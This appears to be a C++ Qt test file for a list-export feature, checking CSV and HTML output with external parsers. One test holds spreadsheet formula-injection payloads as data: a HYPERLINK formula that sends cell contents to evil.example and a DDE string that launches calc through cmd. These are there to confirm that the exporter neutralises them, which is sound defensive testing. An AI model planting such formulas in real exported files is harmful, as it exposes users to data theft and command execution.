/*
 * Exports a small model through MODELEXPORT and reads the files back with Python's csv module,
 * html5lib and xmllint, so that the output is judged by independent parsers. One model and one
 * view serve all tests; init empties and relabels them, and each test adds its rows, settings and
 * selection before exportTo runs the save dialog and returns the file's bytes. The suffix of the
 * answered file name picks CSV, XHTML or the HTML meant for spreadsheets. Tests that need a reader
 * are skipped where it is not installed.
 */
#include "database/msettings.h"
#include "export/modelexport.h"
#include "exportfixture.h"
#include "testsupport.h"
#include "widgets/dialoganswerer.h"

#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QRegularExpression>
#include <QStandardItemModel>
#include <QTemporaryDir>
#include <QTreeView>
#include <QtTest>

namespace {

// A tree model whose rows under "closed" are still to be fetched.
class LazyModel : public QStandardItemModel
{
public:
    using QStandardItemModel::QStandardItemModel;
    // Stays true for good, because nothing here ever fetches. The export must therefore write the
    // closed row itself but not the child that chosenRows puts below it.
    bool canFetchMore(const QModelIndex &parent) const override
    {
        return parent.isValid() && parent.data().toString() == QLatin1String("closed");
    }
};

// The values keep their types in the display role, which lets the export tell numbers, dates and
// bytes from text. The items have no owner until the caller passes them to appendRow, which takes
// them over.
QList<QStandardItem *> row(const QVariant &a, const QVariant &b, const QVariant &c)
{
    QList<QStandardItem *> items;
    for (const QVariant &value : { a, b, c }) {
        auto *item = new QStandardItem;
        item->setData(value, Qt::DisplayRole);
        items.append(item);
    }
    return items;
}

// newline='' leaves line breaks inside quoted cells to the csv module; without it Python would
// translate them before the parser saw them.
const char *csvReader = R"(
import csv, json, sys
with open(sys.argv[1], newline='', encoding='utf-8') as f:
    print(json.dumps(list(csv.reader(f, delimiter=sys.argv[2]))))
)";

// The file is opened as bytes, so html5lib has to work out the encoding from the file itself, and
// a wrong charset declaration would show up as wrong text. itertext joins the text of nested tags,
// so markup within a cell does not split it.
const char *htmlReader = R"(
import html5lib, json, sys
data = open(sys.argv[1], 'rb').read()
doc = html5lib.parse(data, namespaceHTMLElements=False)
title = doc.find('.//title')
cells = [''.join(c.itertext()) for c in doc.iter() if c.tag in ('th', 'td')]
print(json.dumps({'title': title.text if title is not None else None, 'cells': cells}))
)";

} // namespace

// The list export: CSV and the two HTML forms, read back by outside
// readers, and which rows go into the file.
class tst_ModelExport : public QObject
{
    Q_OBJECT

    QTemporaryDir folder;
    LazyModel model;
    // Declared after the model and so destroyed before it: the view never outlives what it shows.
    QTreeView view;

    QString path(const QString &name) const { return folder.path() + '/' + name; }

    // The answer is queued before saveAs, which asks for the file. A file that cannot be opened
    // gives a null array, which unopenableFile relies on.
    QByteArray exportTo(const QString &name, const QString &title = QString())
    {
        MODELEXPORT exporter(&view);
        exporter.setModel(&model);
        exporter.setView(&view);
        exporter.setFileName("person");
        exporter.setTitle(title);
        DialogAnswerer::answerFile(path(name));
        exporter.saveAs();
        QFile file(path(name));
        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
    }

    // Splits on bare line breaks and semicolons without regard to quoting, and leaves the quotes
    // in place. It suits only simple cells such as those of chosenRows.
    QStringList firstCells(const QByteArray &csv) const
    {
        QStringList cells;
        for (const QByteArray &line : csv.split('\n'))
            if (!line.isEmpty())
                cells.append(QString::fromUtf8(line.split(';').first()));
        return cells;
    }

    // The first cell of each table row, header included.
    QStringList firstTableCells(const QByteArray &html) const
    {
        QStringList cells;
        // The caret matches at each line start, so a row is found only if its tag begins a line.
        // The first cell must hold plain text, since the pattern stops at any further tag.
        static const QRegularExpression first(
            QStringLiteral("^<tr><t[hd]>([^<]*)</t[hd]>"), QRegularExpression::MultilineOption);
        QRegularExpressionMatchIterator it = first.globalMatch(QString::fromUtf8(html));
        while (it.hasNext())
            cells.append(it.next().captured(1));
        return cells;
    }

private slots:
    void initTestCase()
    {
        TestSupport::initTestCase();
        QVERIFY(folder.isValid());
    }

    void init()
    {
        // Tests change the Export settings, and others count on the defaults: the formula test
        // reads with a semicolon, for instance, without setting it.
        TestSupport::resetState();
        // Clearing also removes the header labels, which is why they are set again. The model
        // reset makes the view drop the selection and hidden rows of the previous test row.
        model.clear();
        model.setHorizontalHeaderLabels({ "Name", "Note", "Amount" });
        view.setModel(&model);
        DialogAnswerer::startAnswering();
    }

    void cleanup() { DialogAnswerer::stopAnswering(); }

    void csvReadsBack_data()
    {
        QTest::addColumn<QString>("separator");
        QTest::addColumn<QString>("dateFormat");
        QTest::addColumn<QString>("amountCell"); // as written
        QTest::addColumn<QString>("dateCell"); // as read back
        // With a semicolon between fields, the decimal comma is harmless and the number stands
        // unquoted. In the next row the comma does both jobs, so 1234,5 has to be quoted or it
        // would read as two cells.
        QTest::newRow("semicolon") << ";"
                                   << "yyyy-MM-dd HH:mm:ss"
                                   << "1234,5"
                                   << "2014-05-29 07:11:20";
        // The decimal separator equal to the field separator, and a date
        // format that holds it too.
        QTest::newRow("comma as both separators") << ","
                                                  << "MM/dd/yyyy, HH:mm"
                                                  << "\"1234,5\""
                                                  << "05/29/2014, 07:11";
    }

    void csvReadsBack()
    {
        QFETCH(QString, separator);
        QFETCH(QString, dateFormat);
        QFETCH(QString, amountCell);
        QFETCH(QString, dateCell);
        if (const QString missing = ExportTest::missingReader("csv"); !missing.isEmpty())
            QSKIP(qPrintable(missing));
        MSettings::instance()->setValue("Export/codepage", "UTF-8");
        MSettings::instance()->setValue("Export/decimal", ",");
        MSettings::instance()->setValue("Export/csvSeparator", separator);
        MSettings::instance()->setValue("Export/dateformat", dateFormat);
        model.appendRow(row(QString("x<y \"z\""), QString("<p>say <b>hi</b></p>"), 1234.5));
        // The first cell holds a line break and the second a date, so this record covers quoting
        // across lines and the date format.
        model.appendRow(row(QString("two\nlines"), QDateTime(QDate(2014, 5, 29), QTime(7, 11, 20)), 7));
        const QByteArray csv = exportTo("out.csv");
        // Three cells, each followed by the separator.
        QVERIFY2(
            csv.split('\n').at(1).endsWith((separator + amountCell + separator).toUtf8()), csv.constData());

        const QByteArray read = ExportTest::python(csvReader, { path("out.csv"), separator });
        const QJsonArray rows = QJsonDocument::fromJson(read).array();
        // The header and two records: the break in "two\nlines" must not start a fourth.
        QCOMPARE(rows.size(), 3);
        const auto cells = [&rows](int r) {
            QStringList out;
            for (const QJsonValue &v : rows.at(r).toArray())
                out.append(v.toString());
            return out;
        };
        // The separator after the last cell makes the reader report an empty fourth one in every
        // row.
        QCOMPARE(cells(0), (QStringList { "Name", "Note", "Amount", "" }));
        QCOMPARE(cells(1), (QStringList { "x<y \"z\"", "say hi", "1234,5", "" }));
        QCOMPARE(cells(2), (QStringList { "two\nlines", dateCell, "7", "" }));
    }

    // A text that a spreadsheet would take for a formula is written so
    // that it reads text; numbers and dates stay numbers and dates.
    void csvTextNeverReadsAsAFormula_data()
    {
        QTest::addColumn<QVariant>("value");
        QTest::addColumn<QString>("read");
        // The quotes inside the formula also have to survive the CSV quoting, on top of the
        // apostrophe put in front.
        const QString hyperlink = "=HYPERLINK(\"http://evil.example/?\"&B2&C2,\"Details\")";
        QTest::newRow("equals") << QVariant(hyperlink) << "'" + hyperlink;
        QTest::newRow("plus") << QVariant("+1+cmd|' /C calc'!A0") << "'+1+cmd|' /C calc'!A0";
        QTest::newRow("minus") << QVariant("-2+3") << "'-2+3";
        QTest::newRow("at") << QVariant("@SUM(A1:A9)") << "'@SUM(A1:A9)";
        // Leading white space does not exempt a text: with a tab or a carriage return first it
        // gets the apostrophe too.
        QTest::newRow("tab") << QVariant("\t=1+1") << "'\t=1+1";
        QTest::newRow("carriage return") << QVariant("\r=1+1") << "'\r=1+1";
        // The raw value begins with a tag. Only the plain text taken from it begins with an equals
        // sign, so the check has to come after the conversion.
        QTest::newRow("rich text whose text is a formula") << QVariant("<p>=1+1</p>") << "'=1+1";
        QTest::newRow("bytes") << QVariant(QByteArray("=1+1")) << "'=1+1";
        QTest::newRow("equals later on") << QVariant("a=b") << "a=b";
        // Starts with a minus like "-2+3" above, but the value is a number and so gets no
        // apostrophe.
        QTest::newRow("negative integer") << QVariant(-5) << "-5";
        QTest::newRow("negative double") << QVariant(-1.5) << "-1.5";
        QTest::newRow("date-time") << QVariant(QDateTime(QDate(2014, 5, 29), QTime(7, 11, 20)))
                                   << "2014-05-29 07:11:20";
    }

    void csvTextNeverReadsAsAFormula()
    {
        QFETCH(QVariant, value);
        QFETCH(QString, read);
        if (const QString missing = ExportTest::missingReader("csv"); !missing.isEmpty())
            QSKIP(qPrintable(missing));
        MSettings::instance()->setValue("Export/codepage", "UTF-8");
        // A column's name comes from a shared document too.
        model.setHorizontalHeaderLabels({ "Name", "=1+1", "Amount" });
        model.appendRow(row(QString("a"), value, 2));
        const QByteArray csv = exportTo("formula.csv");
        const QJsonArray rows
            = QJsonDocument::fromJson(ExportTest::python(csvReader, { path("formula.csv"), ";" })).array();
        QCOMPARE(rows.size(), 2);
        // Header labels go through the same treatment as cells.
        QCOMPARE(rows.at(0).toArray().at(1).toString(), QString("'=1+1"));
        // The unquoted form is then checked for -5, -1.5 and the date-time only: the other rows
        // hold strings, or, like the bytes, gain an apostrophe. The value sits in the middle
        // column, so it has a separator on both sides.
        QCOMPARE(rows.at(1).toArray().at(1).toString(), read);
        // Numbers and dates stand unquoted, as before.
        if (value.userType() != QMetaType::QString && !read.startsWith('\''))
            QVERIFY2(csv.contains(";" + read.toUtf8() + ";"), csv.constData());
    }

    void csvSettings()
    {
        MSettings *settings = MSettings::instance();
        settings->setValue("Export/csvHeaders", false);
        settings->setValue("Export/codepage", "ISO-8859-2");
        settings->setValue("Export/decimal", "");
        model.appendRow(row(QString("č"), 12.5, QVariant()));
        const QByteArray csv = exportTo("out.CSV");
        // With headers off, their line remains but is empty. In ISO-8859-2 č is the single byte
        // E8, an empty decimal setting turns 12.5 into 125, and the invalid value gives an empty
        // cell. The upper-case suffix still means CSV.
        QCOMPARE(csv, QByteArray("\n\"\xE8\";125;;\n"));
    }

    void chosenRows_data()
    {
        QTest::addColumn<QStringList>("selected");
        QTest::addColumn<QStringList>("written");
        // The row b and its child are missing because b is hidden, and "unfetched" because its
        // parent is not loaded. The children a1 and a2 are written although the test never expands
        // a.
        QTest::newRow("nothing selected: every shown row")
            << QStringList {} << QStringList { "Name", "a", "a1", "a2", "closed", "c" };
        // Selecting a child does not bring in its parent: a1 is written without a.
        QTest::newRow("selected rows only, children by their own choice")
            << QStringList { "a1", "c" } << QStringList { "Name", "a1", "c" };
        QTest::newRow("a selected hidden row stays out")
            << QStringList { "b", "a" } << QStringList { "Name", "a" };
        QTest::newRow("a selected child of a hidden row stays out")
            << QStringList { "b1", "c" } << QStringList { "Name", "c" };
    }

    void chosenRows()
    {
        QFETCH(QStringList, selected);
        // Children hang below the item in the first column, so only a.first() gets rows of its
        // own.
        QList<QStandardItem *> a = row(QString("a"), 1, 2);
        a.first()->appendRow(row(QString("a1"), 1, 2));
        a.first()->appendRow(row(QString("a2"), 1, 2));
        model.appendRow(a);
        // A hidden row: what hangs below it is not shown either.
        QList<QStandardItem *> b = row(QString("b"), 1, 2);
        b.first()->appendRow(row(QString("b1"), 1, 2));
        model.appendRow(b);
        QList<QStandardItem *> closed = row(QString("closed"), 1, 2);
        closed.first()->appendRow(row(QString("unfetched"), 1, 2));
        model.appendRow(closed);
        model.appendRow(row(QString("c"), 1, 2));
        // Top-level row 1 is b. It can be hidden only once it has been appended.
        view.setRowHidden(1, QModelIndex(), true);
        for (const QString &name : selected) {
            const QModelIndex index = model
                                          .match(model.index(0, 0), Qt::DisplayRole, name, 1,
                                              Qt::MatchExactly | Qt::MatchRecursive)
                                          .value(0);
            QVERIFY(index.isValid());
            // Select without Clear adds to the selection, so that several names can be chosen one
            // after another.
            view.selectionModel()->select(index, QItemSelectionModel::Select | QItemSelectionModel::Rows);
        }
        QFETCH(QStringList, written);
        QStringList cells = firstCells(exportTo("rows.csv"));
        for (QString &cell : cells)
            cell.remove('"');
        QCOMPARE(cells, written);
        // The same rows must come out in all three formats, so the choice of rows cannot depend on
        // the suffix.
        QCOMPARE(firstTableCells(exportTo("rows.html")), written);
        QCOMPARE(firstTableCells(exportTo("rows.xls")), written);
    }

    void htmlReadsBack_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<bool>("xhtml");
        QTest::addColumn<QString>("cell");
        QTest::addColumn<QString>("cellRead");
        // Characters ISO-8859-2 lacks (王 €) and, for XHTML, characters
        // XML 1.0 does not allow (U+0007, U+000B, U+FFFE, a lone surrogate).
        QTest::newRow("XHTML") << "X.HTM" << true
                               << QString::fromUtf8("x<y \"z\" & č\a Zoë\v 王 €\uFFFE\t") + QChar(0xD800)
                               << QString::fromUtf8("x<y \"z\" & č Zoë 王 €\t");
        QTest::newRow("HTML 4.01 as a spreadsheet")
            << "x.xls" << false << QString::fromUtf8("x<y \"z\" & č Zoë 王 € 😀")
            << QString::fromUtf8("x<y \"z\" & č Zoë 王 € 😀");
    }

    void htmlReadsBack()
    {
        QFETCH(QString, name);
        QFETCH(bool, xhtml);
        QFETCH(QString, cell);
        QFETCH(QString, cellRead);
        if (const QString missing = ExportTest::missingReader("html5lib"); !missing.isEmpty())
            QSKIP(qPrintable(missing));
        MSettings::instance()->setValue("Export/codepage", "ISO-8859-2");
        model.appendRow(row(cell, QString("<p>say <b>hi</b></p>"), 1234.5));
        const QByteArray html = exportTo(name, QString::fromUtf8("A & <B> €"));
        // XHTML is UTF-8 whatever the setting; HTML follows it and says so.
        QCOMPARE(html.contains("\xC4\x8D"), xhtml);
        QCOMPARE(html.contains("charset=ISO-8859-2"), !xhtml);
        if (xhtml) {
            // A skip here ends this row, so the html5lib comparison below is not made either. The
            // encoding checks above have already run.
            if (!QFileInfo::exists("/usr/bin/xmllint"))
                QSKIP("xmllint is not installed (libxml2-utils, which tools/install.sh installs)");
            QByteArray log;
            // xmllint exits with 0 only if the file parses as XML; its messages are shown on
            // failure.
            QVERIFY2(
                ExportTest::run("/usr/bin/xmllint", { "--noout", path(name) }, &log) == 0, log.constData());
            QVERIFY(html.contains("<html xmlns=\"http://www.w3.org/1999/xhtml\">"));
        }
        const QJsonObject read
            = QJsonDocument::fromJson(ExportTest::python(htmlReader, { path(name) })).object();
        // The title holds an ampersand, angle brackets and a euro sign, so it needs the same
        // escaping as the cells.
        QCOMPARE(read.value("title").toString(), QString::fromUtf8("A & <B> €"));
        QStringList cells;
        for (const QJsonValue &v : read.value("cells").toArray())
            cells.append(v.toString());
        // The cells form one flat list, header first. The amount has a point because this test
        // leaves the decimal setting alone.
        QCOMPARE(cells, (QStringList { "Name", "Note", "Amount", cellRead, "say hi", "1234.5" }));
    }

    void unopenableFile()
    {
        // The folder "missing" does not exist, so the file cannot be created.
        const QByteArray written = exportTo("missing/out.csv");
        QVERIFY(written.isNull());
        const QList<DialogAnswerer::Question> asked = DialogAnswerer::questions();
        // First the file dialog, then the message about the failure, which has to name the full
        // path.
        QCOMPARE(asked.size(), 2);
        QCOMPARE(asked.at(0).initial.toString(), QString("person.html"));
        QCOMPARE(asked.at(1).kind, DialogAnswerer::Message);
        QCOMPARE(asked.at(1).initial.toString(), "Could not open or create file\n" + path("missing/out.csv"));
    }
};

QTEST_MAIN(tst_ModelExport)
#include "tst_modelexport.moc"
